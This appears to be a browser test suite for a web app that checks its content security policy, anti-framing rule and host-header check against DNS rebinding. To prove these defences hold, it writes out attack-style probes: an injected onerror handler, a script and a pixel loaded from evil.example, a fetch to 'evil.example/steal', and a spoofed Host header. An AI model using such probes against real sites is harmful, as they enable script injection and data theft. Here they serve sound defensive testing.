/*
 * Drives the app in a browser, and in one case speaks bare HTTP, to check that the limits on
 * scripts, loads, framing and host names hold. The content policy is first compared in its two
 * forms, header and meta element. A page then tries several forbidden loads under it, and a
 * foreign page tries to frame the app. The host check needs no browser, so it uses vitest's plain
 * `it` instead of the journey's `test`.
 */
import { request as httpRequest } from 'node:http';
import { expect, it } from 'vitest';
import config from '../config/deployment.json';
import { baseUrl, openApp, test, watchPolicyViolations } from './journey';

const trackingList = `#/nav/widget/advance-form/getFormListView/${config.tokens['advance-form-tracking']}/get-all`;

test('the app runs under its policy, sent as a header and carried in the page', async ({ page }) => {
  // A server screen: its markup is compiled in the page, which is what the policy allows eval for.
  const response = await page.goto('/' + trackingList);
  const policy = response!.headers()['content-security-policy'];
  expect(policy).toContain("script-src 'self' 'unsafe-eval'");
  expect(policy).toContain("frame-ancestors 'none'");
  expect(response!.headers()['x-content-type-options']).toBe('nosniff');
  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  // Browsers ignore frame-ancestors in a meta element, so only the header can carry it. The header
  // also lists form-action last, which is why it is cut out of the meta text and added again at
  // the end. Any other difference in directives or their order fails here.
  expect(policy).toBe(
    `${meta!.replace("; form-action 'self'", '')}; frame-ancestors 'none'; form-action 'self'`,
  );
  // The list's own "no forms yet" text appears only once the template has been compiled and drawn,
  // so this shows that the policy leaves server screens working.
  await expect.poll(() => page.locator('ion-content').last().innerText()).toContain('هنوز فرمی');
});

test('scripts, requests and pictures from elsewhere are blocked and reported', async ({ browser }) => {
  // The watcher has to be attached before the first page opens, so the test makes its own context
  // and must close it itself.
  const context = await browser!.newContext({ baseURL: baseUrl });
  const violations = await watchPolicyViolations(context);
  const page = await context.newPage();
  await openApp(page);
  const outcome = await page.evaluate(async () => {
    const inline = document.createElement('script');
    inline.textContent = 'window.ranInline = true';
    // An inline script runs during the append when it is allowed, so the flag would be set at
    // once.
    document.body.append(inline);
    const foreign = document.createElement('script');
    foreign.src = 'http://evil.example/x.js';
    document.body.append(foreign);
    const picture = new Image();
    picture.src = 'http://evil.example/pixel.png';
    document.body.append(picture);
    const handler = document.createElement('img');
    // An empty data address is no picture, so the error event fires without any network and would
    // run the handler attribute.
    handler.setAttribute('src', 'data:,');
    handler.setAttribute('onerror', 'window.ranHandler = true');
    document.body.append(handler);
    // Both endings resolve to a word, since a rejected fetch would make the whole evaluate call
    // fail.
    const fetched = await fetch('http://evil.example/steal').then(
      () => 'sent',
      () => 'blocked',
    );
    // The picture's error event comes later than the append; reading the flags at once could miss
    // a handler that did run.
    await new Promise((resolve) => setTimeout(resolve, 300));
    const w = window as unknown as { ranInline?: boolean; ranHandler?: boolean };
    return { inline: w.ranInline ?? false, handler: w.ranHandler ?? false, fetched };
  });
  expect(outcome).toEqual({ inline: false, handler: false, fetched: 'blocked' });
  // Only the first two words of each report count, and the set drops repeats and order. Reports
  // may arrive after the page script has finished, hence the poll.
  await expect
    .poll(() => new Set(violations.map((v) => v.split(' ').slice(0, 2).join(' '))))
    .toEqual(
      new Set([
        'script-src-elem inline',
        'script-src-attr inline',
        'script-src-elem http://evil.example/x.js',
        'img-src http://evil.example/pixel.png',
        'connect-src http://evil.example/steal',
      ]),
    );
  await context.close();
});

test('another page cannot frame the app', async ({ page }) => {
  await page.setContent(`<iframe src="${baseUrl}/" style="width:300px;height:300px"></iframe>`);
  await page.waitForTimeout(1000);
  const frame = page.frames().find((f) => f !== page.mainFrame());
  // A missing frame and a frame whose document cannot be queried both count as not drawn.
  const drawn = await frame?.evaluate(() => document.querySelector('ion-app') !== null).catch(() => false);
  expect(drawn ?? false).toBe(false);
});

it('refuses a request that names another host, as a rebinding page sends it', async () => {
  const { port } = new URL(baseUrl);
  const status = await new Promise<number | undefined>((resolve, reject) => {
    // The connection goes to the loopback address while the Host header names another site, which
    // is what a browser sends after a name has been rebound.
    const req = httpRequest(
      {
        host: '127.0.0.1',
        port,
        path: '/api/v1/widget/get/content/getContent',
        headers: { host: `evil.example:${port}` },
      },
      (res) => {
        // The body is drained unread so that the socket is released; the status is already known.
        res.resume();
        resolve(res.statusCode);
      },
    );
    req.on('error', reject);
    req.end();
  });
  // 421 is HTTP's "Misdirected Request": the server does not answer for the named host.
  expect(status).toBe(421);
});
